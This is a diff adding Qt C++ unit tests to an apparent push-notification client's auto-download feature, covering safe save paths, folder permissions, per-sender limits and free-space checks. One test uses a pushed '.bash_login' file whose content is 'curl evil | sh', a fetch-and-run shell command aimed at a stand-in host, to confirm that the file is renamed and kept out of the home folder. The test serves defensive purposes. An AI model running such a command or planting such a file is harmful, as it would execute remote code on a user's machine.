@@ -7,9 +7,13 @@
 #include "PushNotifier.h"
 
 #include <QApplication>
+#include <QDir>
 #include <QFile>
+#include <QFileInfo>
+#include <QScopeGuard>
 #include <QSignalSpy>
 #include <QTest>
+#include <limits>
 
 using S = NotifyFixture;
 
@@ -34,6 +38,9 @@ private slots:
     void notificationPerType_data();
     void notificationPerType();
     void autoDownloadFetchesTheFile();
+    void autoDownloadNeverIntoHomeFolder();
+    void autoDownloadLimits_data();
+    void autoDownloadLimits();
     void targetAndReceiverTests_data();
     void targetAndReceiverTests();
     void dismissedUntargetedPushWithdrawsItsNotification();
@@ -199,6 +206,90 @@ void TestPushNotifier::autoDownloadFetchesTheFile()
     QFile saved(f->host.folder + S::s("/auto.txt"));
     QVERIFY(saved.open(QIODevice::ReadOnly));
     QCOMPARE(saved.readAll(), content);
+}
+
+void TestPushNotifier::autoDownloadNeverIntoHomeFolder()
+{
+    // No ~/Downloads: the downloads folder is the home folder itself.
+    const QString home = f->dir->filePath(S::s("home"));
+    QVERIFY(QDir().mkpath(home));
+    const QByteArray oldHome = qgetenv("HOME");
+    qputenv("HOME", QFile::encodeName(home));
+    const auto restoreHome = qScopeGuard([&] { qputenv("HOME", oldHome); });
+    f->host.folder = home;
+    Preferences prefs;
+    prefs.setValue(Preferences::AutoDownload, true);
+    prefs.sync();
+    const QString url =
+        f->sim->storage()->putFile(S::s(".bash_login"), "curl evil | sh\n", "text/plain");
+    QSignalSpy started(f->downloads.get(), &DownloadWindows::started);
+    f->storePush(QJsonObject{{S::s("type"), S::s("file")},
+                             {S::s("file_name"), S::s(".bash_login")},
+                             {S::s("file_url"), url}});
+    process();
+
+    QCOMPARE(started.size(), 1);
+    auto *window = started.first().at(0).value<FileTransferController *>();
+    QTRY_VERIFY(!window->fullPath().isEmpty());
+    QCOMPARE(window->fullPath(), home + S::s("/Downloads/_bash_login"));
+    QVERIFY(!QFileInfo::exists(home + S::s("/.bash_login")));
+    // Made for it, private: owner bits only, none for group and others.
+    QCOMPARE(QFileInfo(home + S::s("/Downloads")).permissions() & 0x7077,
+             QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
+    // Nobody clicked: the window must not take the focus from what the user is typing in.
+    QVERIFY(window->window()->testAttribute(Qt::WA_ShowWithoutActivating));
+}
+
+void TestPushNotifier::autoDownloadLimits_data()
+{
+    QTest::addColumn<QStringList>("senders"); // one file push each
+    QTest::addColumn<qint64>("minimumFreeSpace");
+    QTest::addColumn<int>("downloaded");
+    QTest::addColumn<QStringList>("offered"); // senders whose push offers Download instead
+    const QStringList twentyTwo(22, S::s("friend"));
+    QTest::newRow("one sender, 22 at once")
+        << twentyTwo << qint64(0) << 20 << QStringList{"friend", "friend"};
+    QTest::newRow("another sender still downloads")
+        << QStringList(twentyTwo.mid(1)) + QStringList{"other"} << qint64(0) << 21
+        << QStringList{"friend"};
+    QTest::newRow("too little free space")
+        << QStringList{"friend"} << std::numeric_limits<qint64>::max() << 0
+        << QStringList{"friend"};
+}
+
+void TestPushNotifier::autoDownloadLimits()
+{
+    QFETCH(QStringList, senders);
+    QFETCH(qint64, minimumFreeSpace);
+    QFETCH(int, downloaded);
+    QFETCH(QStringList, offered);
+    notifier->setMinimumFreeSpace(minimumFreeSpace);
+    Preferences prefs;
+    prefs.setValue(Preferences::AutoDownload, true);
+    prefs.sync();
+    const QString url = f->sim->storage()->putFile(S::s("f.txt"), "f", "text/plain");
+    QSignalSpy started(f->downloads.get(), &DownloadWindows::started);
+    for (const QString &sender : senders)
+        f->storePush(QJsonObject{{S::s("type"), S::s("file")},
+                                 {S::s("file_name"), S::s("f.txt")},
+                                 {S::s("file_url"), url},
+                                 {S::s("sender_iden"), sender}});
+    process();
+
+    QCOMPARE(started.size(), downloaded);
+    QStringList offeredBy;
+    for (const DesktopNotification &n : std::as_const(f->center.shown)) {
+        if (n.actionButtonTitle == S::s("Download"))
+            offeredBy.append(pushdataOf(n).value(S::s("iden")).toString());
+    }
+    QCOMPARE(offeredBy.size(), offered.size());
+    for (const QString &iden : offeredBy) {
+        const std::optional<PushModel> push = f->store->pushWithIden(iden);
+        QVERIFY(push);
+        QVERIFY(offered.contains(push->sender_iden));
+    }
+    // Stored all the same: the cursor passed every one of them.
+    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), f->lastStoredModified());
 }
 
 void TestPushNotifier::targetAndReceiverTests_data()
